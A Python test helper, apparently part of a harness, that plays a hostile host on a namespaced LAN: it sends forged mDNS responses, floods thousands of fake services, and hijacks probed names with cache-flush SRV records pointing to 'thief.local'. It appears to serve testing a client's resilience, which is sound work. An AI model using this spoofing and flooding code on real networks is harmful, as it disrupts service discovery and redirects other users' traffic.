#!/usr/bin/python3
# SPDX-License-Identifier: MIT
"""A hostile host on the LAN: sends forged mDNS responses from UDP 5353 of eth0 in the namespace
it runs in, and can answer every probe it hears as a name thief would. One JSON request per
stdin line, one JSON line back when it is done:

    {"op": "send", "packets": [[RECORD, ...], ...], "interval": SECONDS}
        each packet a response of those records, the next one INTERVAL later -> {"sent": T}
        RECORD: {"name", "type": "PTR"|"SRV"|"TXT"|"A", "ttl", "flush", "target" (PTR, SRV),
                 "port" (SRV), "txt" (hex, TXT), "addr" (A)}
    {"op": "flood", "count": N, "prefix": "fl-", "per_packet": 8, "ttl": 4500}
        N fake services (PTR, SRV, TXT, and one A for every 8) of type _kelo-video._tcp, as one
        burst of responses -> {"sent": T, "packets": P}
    {"op": "steal", "suffix": "._kelo-video._tcp.local", "seconds": S, "claim": [PACKET, ...]}
        sends the claim's packets, then for S seconds answers every probe of a name ending in
        the suffix with a flush SRV of its own
        -> {"names": [probed names, in order], "times": [when each was first probed]}

    mdns_forge.py"""

import json
import select
import socket
import struct
import sys
import time

from mdns_capture import GROUP, read_name, skip_name, wire_name

TYPES = {"A": 1, "PTR": 12, "TXT": 16, "SRV": 33}
SERVICE = "_kelo-video._tcp.local"


def record(r):
    t = TYPES[r["type"]]
    if t == 12:
        rdata = wire_name(r["target"])
    elif t == 33:
        rdata = struct.pack(">HHH", 0, 0, r["port"]) + wire_name(r["target"])
    elif t == 16:
        rdata = bytes.fromhex(r.get("txt", "00"))
    else:
        rdata = socket.inet_aton(r["addr"])
    klass = 0x8001 if r.get("flush") else 1
    return wire_name(r["name"]) + struct.pack(">HHIH", t, klass, r["ttl"], len(rdata)) + rdata


def txt(*items):
    """A TXT record's data, in hex, from its items (bytes)."""
    return b"".join(bytes([len(i)]) + i for i in items).hex()


def response(records):
    return struct.pack(">6H", 0, 0x8400, 0, len(records), 0, 0) + b"".join(map(record, records))


def fakes(count, prefix, ttl):
    for i in range(count):
        inst = f"{prefix}{i:06d}.{SERVICE}"
        host = f"{prefix}h{i // 8}.local"
        out = [{"name": SERVICE, "type": "PTR", "ttl": ttl, "target": inst},
               {"name": inst, "type": "SRV", "ttl": 120, "flush": True, "port": 80,
                "target": host},
               {"name": inst, "type": "TXT", "ttl": ttl, "flush": True,
                "txt": txt(b"macaddress=0A%010X" % i)}]
        if i % 8 == 0:
            out.append({"name": host, "type": "A", "ttl": 120, "flush": True,
                        "addr": "198.18.%d.%d" % (2 + (i // 8) // 250, 1 + (i // 8) % 250)})
        yield out


def probes(data):
    """The names a probe (a query with proposed records) asks about."""
    _, flags, qd, _, ns, _ = struct.unpack_from(">6H", data)
    if flags & 0x8000 or ns == 0:
        return []
    names, pos = [], 12
    for _ in range(qd):
        names.append(read_name(data, pos))
        pos = skip_name(data, pos) + 4
    return names


def main():
    s = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
    s.setsockopt(socket.SOL_SOCKET, socket.SO_REUSEADDR, 1)
    s.bind(("", 5353))
    index = socket.if_nametoindex("eth0")
    s.setsockopt(socket.IPPROTO_IP, socket.IP_ADD_MEMBERSHIP,
                 socket.inet_aton(GROUP) + struct.pack("=II", 0, index))
    s.setsockopt(socket.IPPROTO_IP, socket.IP_MULTICAST_TTL, 255)
    s.setsockopt(socket.IPPROTO_IP, socket.IP_MULTICAST_IF, struct.pack("=8xi", index))
    s.setsockopt(socket.IPPROTO_IP, socket.IP_MULTICAST_LOOP, 0)
    print(json.dumps({"ready": True}), flush=True)
    for line in sys.stdin:
        req = json.loads(line)
        out = {}
        if req["op"] == "send":
            out["sent"] = time.monotonic()
            for i, packet in enumerate(req["packets"]):
                if i:
                    time.sleep(req.get("interval", 0))
                s.sendto(response(packet), (GROUP, 5353))
        elif req["op"] == "flood":
            out["sent"] = time.monotonic()
            batch, packets = [], 0
            for service in fakes(req["count"], req.get("prefix", "fl-"), req.get("ttl", 4500)):
                batch += service
                if len(batch) >= 3 * req.get("per_packet", 8):
                    s.sendto(response(batch), (GROUP, 5353))
                    batch, packets = [], packets + 1
                    if packets % 64 == 0:
                        time.sleep(0.005)  # the bridge's queues are not endless
            if batch:
                s.sendto(response(batch), (GROUP, 5353))
                packets += 1
            out["packets"] = packets
        elif req["op"] == "steal":
            for packet in req.get("claim", []):
                s.sendto(response(packet), (GROUP, 5353))
            end = time.monotonic() + req["seconds"]
            names, times = [], []
            while time.monotonic() < end:
                r, _, _ = select.select([s], [], [], max(0.0, end - time.monotonic()))
                if not r:
                    continue
                data = s.recv(9000)
                for name in probes(data):
                    if not name.endswith(req["suffix"]):
                        continue
                    if name not in names:
                        names.append(name)
                        times.append(time.monotonic())
                    s.sendto(response([{"name": name, "type": "SRV", "ttl": 120, "flush": True,
                                        "port": 9, "target": "thief.local"}]), (GROUP, 5353))
            out.update(names=names, times=times)
        print(json.dumps(out), flush=True)


if __name__ == "__main__":
    main()
